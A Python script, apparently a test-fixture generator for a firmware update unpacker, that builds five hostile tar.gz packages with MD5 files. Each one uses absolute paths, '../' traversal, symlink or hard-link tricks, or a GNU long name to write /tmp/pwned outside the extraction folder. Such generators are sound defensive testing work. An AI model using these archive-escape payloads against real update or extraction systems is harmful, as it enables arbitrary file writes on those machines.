#!/usr/bin/python3
"""Writes hostile update packages (gzip-compressed tar, each with its ".md5"
beside it) into OUTDIR. Every one tries to put a file at /tmp/pwned (a sandbox
tmpfs) when unpacked into /firmware/tmp:

  absolute.tar.gz   an entry named /tmp/pwned
  dotdot.tar.gz     package_overlay/../../../tmp/pwned
  symlink.tar.gz    package_overlay/out -> /tmp, then package_overlay/out/pwned
  hardlink.tar.gz   a hard link to /tmp/secret
  longname.tar.gz   a GNU long name that hides ".." past the 100-byte field

usage: make_packages.py OUTDIR
"""
import hashlib
import io
import os
import sys
import tarfile


def add_file(tar, name, data=b"pwned\n"):
    info = tarfile.TarInfo(name)
    info.size = len(data)
    tar.addfile(info, io.BytesIO(data))


def add_link(tar, name, target, kind):
    info = tarfile.TarInfo(name)
    info.type = kind
    info.linkname = target
    tar.addfile(info)


def write(out, name, build, fmt=tarfile.GNU_FORMAT):
    path = os.path.join(out, name)
    with tarfile.open(path, "w:gz", format=fmt) as tar:
        add_file(tar, "package_overlay/tmp/harmless", b"ok\n")
        build(tar)
    with open(path, "rb") as f:
        digest = hashlib.md5(f.read()).hexdigest()
    with open(path + ".md5", "w") as f:
        f.write(digest)


def main():
    out = sys.argv[1]
    os.makedirs(out, exist_ok=True)
    write(out, "absolute.tar.gz", lambda t: add_file(t, "/tmp/pwned"))
    write(out, "dotdot.tar.gz", lambda t: add_file(t, "package_overlay/../../../tmp/pwned"))

    def symlink(t):
        add_link(t, "package_overlay/out", "/tmp", tarfile.SYMTYPE)
        add_file(t, "package_overlay/out/pwned")
    write(out, "symlink.tar.gz", symlink)
    write(out, "hardlink.tar.gz", lambda t: add_link(t, "package_overlay/tmp/pwned", "/tmp/secret", tarfile.LNKTYPE))
    deep = "package_overlay/" + "d" * 120 + "/../../../../tmp/pwned"
    write(out, "longname.tar.gz", lambda t: add_file(t, deep))


if __name__ == "__main__":
    main()
